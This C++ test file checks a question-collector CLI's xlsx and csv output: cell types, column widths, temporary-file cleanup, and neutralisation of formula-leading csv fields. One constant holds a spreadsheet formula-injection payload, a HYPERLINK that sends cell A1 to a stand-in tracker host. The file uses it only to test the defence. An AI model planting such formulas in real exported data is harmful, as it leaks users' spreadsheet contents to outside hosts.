// Output for spreadsheet programs: the xlsx workbook read back cell by cell
// (zipfile and XML, in Python), and csv fields that such a program could run
// as formulas neutralised.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cstdio>
#include <filesystem>
#include <map>
#include <tuple>

#include <nlohmann/json.hpp>

#include "cli/cli_internal.h"
#include "cli/testing/collector.h"
#include "testsupport/servers.h"

namespace qm {
namespace {

using testing::Collector;
using testing::questions;
using testing::read_file;
using ::testing::HasSubstr;
using ::testing::Pair;

constexpr const char* kHostile = "=HYPERLINK(\"http://tracker.com/?leak=\"&A1,\"点这里看答案\")";
const std::vector<std::string> kHeader = {"keyword", "pn",    "position",      "id",
                                          "address", "title", "keyword_tested"};

// Prints a workbook's first sheet as JSON: every cell by rows (reference,
// type, value: shared and inline strings resolved, a formula marked), the
// frozen pane, the column widths. Fails on a damaged zip.
constexpr const char* kReader = R"(
import json, sys, zipfile
import xml.etree.ElementTree as ET
M = "{http://schemas.openxmlformats.org/spreadsheetml/2006/main}"
with zipfile.ZipFile(sys.argv[1]) as z:
    damaged = z.testzip()
    if damaged is not None:
        sys.exit("damaged member " + damaged)
    names = z.namelist()
    book = ET.fromstring(z.read("xl/workbook.xml"))
    shared = []
    if "xl/sharedStrings.xml" in names:
        for si in ET.fromstring(z.read("xl/sharedStrings.xml")).iter(M + "si"):
            shared.append("".join(t.text or "" for t in si.iter(M + "t")))
    sheet = ET.fromstring(z.read("xl/worksheets/sheet1.xml"))
rows = []
for row in sheet.iter(M + "row"):
    cells = []
    for c in row.iter(M + "c"):
        kind = c.get("t", "n")
        v = c.find(M + "v")
        if c.find(M + "f") is not None:
            kind = "formula"
        if kind == "s":
            value = shared[int(v.text)]
        elif kind == "inlineStr":
            value = "".join(t.text or "" for t in c.iter(M + "t"))
        else:
            value = v.text if v is not None else ""
        cells.append([c.get("r"), kind, value])
    rows.append(cells)
pane = sheet.find(M + "sheetViews/" + M + "sheetView/" + M + "pane")
print(json.dumps({
    "sheets": [s.get("name") for s in book.iter(M + "sheet")],
    "rows": rows,
    "pane": dict(pane.attrib) if pane is not None else {},
    "widths": {c.get("min") + "-" + c.get("max"): float(c.get("width"))
               for c in sheet.iter(M + "col")},
}, ensure_ascii=False))
)";

// One cell: its reference ("B2"), type ("s", "n", "b", "formula", ...) and value.
using Cell = std::tuple<std::string, std::string, std::string>;
using Rows = std::vector<std::vector<Cell>>;

struct Sheet {
  bool read = false;  // the file is a workbook the reader could take apart
  int sheets = 0;
  Rows rows;
  std::map<std::string, std::string> pane;
  std::map<std::string, double> widths;  // by "first-last" column, from 1
};

Sheet read_workbook(const std::filesystem::path& file) {
  testing::ScratchDir dir;
  testing::write_file(dir / "reader.py", kReader);
  const std::string command =
      "python3 '" + (dir / "reader.py").string() + "' '" + file.string() + "' 2>&1";
  std::string out;
  if (FILE* pipe = popen(command.c_str(), "r")) {
    char buffer[4096];
    for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) out.append(buffer, n);
    if (pclose(pipe) != 0) ADD_FAILURE() << "not a workbook: " << out;
  }
  const auto j = nlohmann::json::parse(out, nullptr, false);
  Sheet sheet;
  if (!j.is_object()) return sheet;
  sheet.read = true;
  sheet.sheets = static_cast<int>(j.at("sheets").size());
  for (const auto& row : j.at("rows")) {
    sheet.rows.emplace_back();
    for (const auto& c : row)
      sheet.rows.back().emplace_back(c[0].get<std::string>(), c[1].get<std::string>(),
                                     c[2].get<std::string>());
  }
  sheet.pane = j.at("pane").get<std::map<std::string, std::string>>();
  sheet.widths = j.at("widths").get<std::map<std::string, double>>();
  return sheet;
}

std::vector<Cell> header_row() {
  std::vector<Cell> row;
  for (std::size_t c = 0; c < kHeader.size(); ++c)
    row.emplace_back(std::string(1, static_cast<char>('A' + c)) + "1", "s", kHeader[c]);
  return row;
}

// The row of question `q`, on sheet row `row` (from 1).
std::vector<Cell> record_row(int row, const std::string& keyword, int pn, int position,
                             const FakeQuestion& q, bool tested) {
  const std::string r = std::to_string(row);
  return {{"A" + r, "s", keyword},
          {"B" + r, "n", std::to_string(pn)},
          {"C" + r, "n", std::to_string(position)},
          {"D" + r, "s", q.id},
          {"E" + r, "s", "http://wenda.pelquor.com/question/" + q.id + ".html"},
          {"F" + r, "s", q.title},
          {"G" + r, "b", tested ? "1" : "0"}};
}

// The header and the rows of `corpus`, ten a result page, as written.
Rows expected_rows(const std::string& keyword, const std::vector<FakeQuestion>& corpus,
                   bool tested) {
  Rows rows = {header_row()};
  for (std::size_t i = 0; i < corpus.size(); ++i) {
    rows.push_back(record_row(static_cast<int>(i) + 2, keyword, static_cast<int>(i / 10 * 10),
                              static_cast<int>(i % 10) + 1, corpus[i], tested));
  }
  return rows;
}

std::size_t entries(const std::filesystem::path& dir) {
  return static_cast<std::size_t>(std::distance(std::filesystem::directory_iterator(dir),
                                                std::filesystem::directory_iterator()));
}

class SpreadsheetCliTest : public testing::SiteTest {
 protected:
  // The collector's $TMPDIR: empty again once each run has ended.
  testing::ScratchDir tmpdir_;
  Collector::Setup setup() const {
    Collector::Setup s;
    s.env["TMPDIR"] = tmpdir_.path().string();
    return s;
  }
};

TEST_F(SpreadsheetCliTest, WorkbookHoldsEveryFieldAsItsTypeWhereverItGoes) {
  auto corpus = questions("笔记本电脑", 12, 301000001);
  corpus[0].title = kHostile;
  corpus[1].title = "12345678901234567890";  // a number would lose digits
  corpus[2].title = "1e5";                   // a number would be 100000
  corpus[3].title = "-1+2";
  corpus[4].title = "@SUM(A1:A9)";
  corpus[5].title.clear();
  for (int i = 0; i < 30; ++i) corpus[5].title += "长";  // 60 columns, 90 bytes
  corpus[6].id = "0012345";  // leading zeros a number would drop
  corpus[11].title = "第二页";
  serve(corpus);
  const Rows expected = expected_rows("笔记本电脑", corpus, true);

  testing::ScratchDir dir;
  const auto file = dir / "titles.xlsx";
  struct Case {
    const char* name;
    std::vector<std::string> options;
    std::vector<std::string> wrapper;  // runs the collector
    bool to_file;
  };
  const std::vector<Case> cases = {
      {"-o FILE", {"-o", file.string()}, {}, true},
      {"standard output to a file", {}, {}, false},
      {"-o - to a file", {"-o", "-"}, {}, false},
      // The collector's standard output is a pipe into cat.
      {"standard output to a pipe", {}, {"bash", "-c", "set -o pipefail; \"$0\" \"$@\" | cat"}, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<std::string> args = c.options;
    args.insert(args.end(), {"--format=xlsx", "--exact", "--connect-to", site().route(), "笔记本电脑"});
    Collector::Setup s = setup();
    s.wrapper = c.wrapper;
    Collector run(args, s);
    ASSERT_EQ(run.wait(), 0) << run.err();
    const auto written = c.to_file ? file : run.dir() / "out";
    const Sheet sheet = read_workbook(written);
    ASSERT_TRUE(sheet.read);
    EXPECT_EQ(sheet.sheets, 1);
    EXPECT_EQ(sheet.rows, expected);
    // The header row stays at the top.
    EXPECT_THAT(sheet.pane, ::testing::IsSupersetOf({Pair("state", "frozen"), Pair("ySplit", "1"),
                                                      Pair("topLeftCell", "A2")}));
    EXPECT_EQ(sheet.pane.count("xSplit"), 0u);
    // Widths in Excel's unit of about one Latin character: the keyword's
    // five Chinese characters are ten, the longest title's thirty are sixty,
    // the header's names are wider than their numbers and booleans.
    ASSERT_EQ(sheet.widths.size(), 7u);
    EXPECT_NEAR(sheet.widths.at("1-1"), 10 + 2, 1);
    EXPECT_NEAR(sheet.widths.at("2-2"), 2 + 2, 1);
    EXPECT_NEAR(sheet.widths.at("4-4"), 9 + 2, 1);
    EXPECT_NEAR(sheet.widths.at("5-5"), std::get<2>(expected[1][4]).size() + 2, 1);
    EXPECT_NEAR(sheet.widths.at("6-6"), 60 + 2, 1);
    EXPECT_NEAR(sheet.widths.at("7-7"), 14 + 2, 1);
    // Nothing is left behind: no temporary file beside FILE (written by the
    // first case) or in $TMPDIR.
    EXPECT_EQ(entries(dir.path()), 1u);
    EXPECT_EQ(entries(tmpdir_.path()), 0u);
  }
}

TEST_F(SpreadsheetCliTest, LongTitlesAreCappedOnScreenAndCutToWhatACellHolds) {
  auto corpus = questions("手机", 2, 500);
  corpus[0].title = "手机";
  for (int i = 0; i < 99; ++i) corpus[0].title += "很长";  // 200 characters, 400 columns
  // A cell holds 32767 characters; a longer text would make the workbook fail.
  corpus[1].title = "手机" + std::string(40000, 'x');
  serve(corpus);
  testing::ScratchDir dir;
  const auto file = dir / "long.xlsx";
  Collector run({"--format=xlsx", "-o", file.string(), "--connect-to", site().route(), "手机"},
                setup());
  ASSERT_EQ(run.wait(), 0) << run.err();
  const Sheet sheet = read_workbook(file);
  ASSERT_EQ(sheet.rows.size(), 3u);
  EXPECT_EQ(std::get<2>(sheet.rows[1][5]), corpus[0].title);
  const std::string& cut = std::get<2>(sheet.rows[2][5]);
  EXPECT_EQ(cut.size(), std::string("手机").size() + 32765);  // two characters, and x's
  EXPECT_TRUE(corpus[1].title.starts_with(cut));
  EXPECT_NEAR(sheet.widths.at("6-6"), 80, 1);
}

TEST_F(SpreadsheetCliTest, RefusedOnATerminalBeforeAnyRequest) {
  serve(questions("电脑", 3, 700));
  const std::vector<std::vector<std::string>> outputs = {{}, {"-o", "-"}, {"-o", "/dev/tty"}};
  for (const auto& output : outputs) {
    SCOPED_TRACE(output.empty() ? "standard output" : output.back());
    std::vector<std::string> args = output;
    args.insert(args.end(), {"--format=xlsx", "--connect-to", site().route(), "电脑"});
    const auto run = testing::run_on_terminal(args, {{"TMPDIR", tmpdir_.path().string()}});
    EXPECT_EQ(run.status, 2);
    EXPECT_THAT(run.bytes, HasSubstr("cannot be written to a terminal"));
    EXPECT_TRUE(site().requests().empty());
  }
  // A file is fine from a terminal.
  testing::ScratchDir dir;
  const auto run = testing::run_on_terminal(
      {"--format=xlsx", "-o", (dir / "t.xlsx").string(), "--connect-to", site().route(), "电脑"},
      {});
  EXPECT_EQ(run.status, 0) << run.bytes;
  EXPECT_EQ(read_workbook(dir / "t.xlsx").rows.size(), 4u);
  // No byte-order mark goes into a workbook.
  Collector bom({"--format=xlsx", "--bom", "-o", (dir / "b.xlsx").string(), "电脑"});
  EXPECT_EQ(bom.wait(), 2);
  EXPECT_THAT(bom.err(), HasSubstr("'--bom' does not go with a workbook"));
  EXPECT_EQ(entries(tmpdir_.path()), 0u);
}

TEST_F(SpreadsheetCliTest, FileIsReplacedInOneStepAndCtrlCLeavesAWorkbookOfWhatWasCollected) {
  const auto corpus = questions("健康", 5, 90);
  FakeBehaviour behaviour;
  behaviour.quirks[corpus[2].id] = FakeQuirk::kSlow;
  behaviour.slow_delay = std::chrono::seconds(20);
  serve(corpus, behaviour);
  testing::ScratchDir dir;
  const auto file = dir / "titles.xlsx";
  testing::write_file(file, "yesterday\n");
  for (const bool to_file : {true, false}) {
    SCOPED_TRACE(to_file ? "to a file" : "to standard output");
    site().clear_requests();
    std::vector<std::string> args = {"--format=xlsx", "--connect-to", site().route(), "健康"};
    if (to_file) args.insert(args.begin(), {"-o", file.string()});
    Collector run(args, setup());
    ASSERT_TRUE(testing::wait_for_request(site(), "/question/" + corpus[2].id + ".html"));
    if (to_file) {
      // Midway the old file is whole, the new one beside it under another name.
      EXPECT_EQ(read_file(file), "yesterday\n");
      EXPECT_EQ(entries(dir.path()), 2u);
    }
    run.signal(SIGINT);
    EXPECT_EQ(run.wait(), 130);
    const Sheet sheet = read_workbook(to_file ? file : run.dir() / "out");
    EXPECT_EQ(sheet.rows, expected_rows("健康", {corpus[0], corpus[1]}, false));
    EXPECT_EQ(entries(dir.path()), 1u);
    EXPECT_EQ(entries(tmpdir_.path()), 0u);
  }
}

TEST_F(SpreadsheetCliTest, AFailedBatchLeavesNoWorkbookBehind) {
  const auto corpus = questions("旅游", 3, 400);
  serve(corpus);
  testing::ScratchDir dir;
  const auto file = dir / "titles.xlsx";
  testing::write_file(file, "yesterday\n");
  const std::string refused =
      std::string(kFakeSiteHost) + ":80:127.0.0.1:" + std::to_string(testsupport::unused_loopback_port());
  struct Case {
    const char* name;
    std::vector<std::string> options;
    Collector::Stdout stdout_to;
    int status;
    const char* message;
  };
  const std::vector<Case> cases = {
      {"the site unreached, -o FILE", {"-o", file.string(), "--connect-to", refused}, {}, 3,
       "could not be reached"},
      {"the site unreached, standard output", {"--connect-to", refused}, {}, 3,
       "could not be reached"},
      {"standard output on /dev/full", {"--connect-to", site().route()},
       Collector::Stdout::kDevFull, 1, "No space left on device"},
      {"-o /dev/full", {"-o", "/dev/full", "--connect-to", site().route()}, {}, 1,
       "No space left on device"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<std::string> args = c.options;
    args.insert(args.end(), {"--format=xlsx", "旅游"});
    Collector::Setup s = setup();
    s.stdout_to = c.stdout_to;
    Collector run(args, s);
    EXPECT_EQ(run.wait(), c.status);
    EXPECT_THAT(run.err(), HasSubstr(c.message));
    EXPECT_EQ(read_file(file), "yesterday\n");
    EXPECT_EQ(entries(dir.path()), 1u);
    EXPECT_EQ(entries(tmpdir_.path()), 0u);
  }
}

// ---- csv ------------------------------------------------------------------------

TEST_F(SpreadsheetCliTest, CsvNeutralisesWhatASpreadsheetWouldRunAndTheOtherFormatsKeepIt) {
  auto corpus = questions("-电脑", 6, 800);  // a keyword that begins with "-"
  struct Title {
    std::string title;
    std::string csv;  // as the csv field is written
  };
  const std::vector<Title> titles = {
      {"=1+2", "'=1+2"},
      {"+86 电脑", "'+86 电脑"},
      {"-电脑-", "'-电脑-"},
      {"@电脑", "'@电脑"},
      {kHostile, "\"'=HYPERLINK(\"\"http://tracker.com/?leak=\"\"&A1,\"\"点这里看答案\"\")\""},
      {"电脑=1+2", "电脑=1+2"},  // only the first character counts
  };
  for (std::size_t i = 0; i < titles.size(); ++i) corpus[i].title = titles[i].title;
  serve(corpus);
  const auto run = [this](const std::string& format) {
    Collector c({"--format=" + format, "--connect-to", site().route(), "--", "-电脑"});
    EXPECT_EQ(c.wait(), 0) << c.err();
    return testing::split_lines(c.out());
  };
  const auto csv = run("csv");
  ASSERT_EQ(csv.size(), titles.size() + 1);
  for (std::size_t i = 0; i < titles.size(); ++i) {
    const FakeQuestion& q = corpus[i];
    EXPECT_EQ(csv[i + 1], "'-电脑,0," + std::to_string(i + 1) + "," + q.id +
                              ",http://wenda.pelquor.com/question/" + q.id + ".html," +
                              titles[i].csv + ",false\r");
  }
  const auto tsv = run("tsv");
  const auto jsonl = run("jsonl");
  ASSERT_EQ(tsv.size(), titles.size() + 1);
  ASSERT_EQ(jsonl.size(), titles.size());
  for (std::size_t i = 0; i < titles.size(); ++i) {
    EXPECT_THAT(tsv[i + 1], ::testing::StartsWith("-电脑\t"));
    EXPECT_THAT(tsv[i + 1], ::testing::EndsWith("\t" + titles[i].title + "\tfalse"));
    const auto j = nlohmann::json::parse(jsonl[i]);
    EXPECT_EQ(j.at("keyword"), "-电脑");
    EXPECT_EQ(j.at("title"), titles[i].title);
  }
}

// Titles and keywords reach the output cleaned, so that no tab or CR can
// lead a field today; the csv writer is checked for them on its own.
TEST(CsvFieldTest, LeadingTabAndCarriageReturnAreNeutralisedToo) {
  cli::Record r{"\t键", 0, 1, "\r1", "addr", "\t=1", false};
  EXPECT_EQ(cli::output_record(cli::Format::kCsv, r), "'\t键,0,1,\"'\r1\",addr,'\t=1,false\r\n");
}

}  // namespace
}  // namespace qm
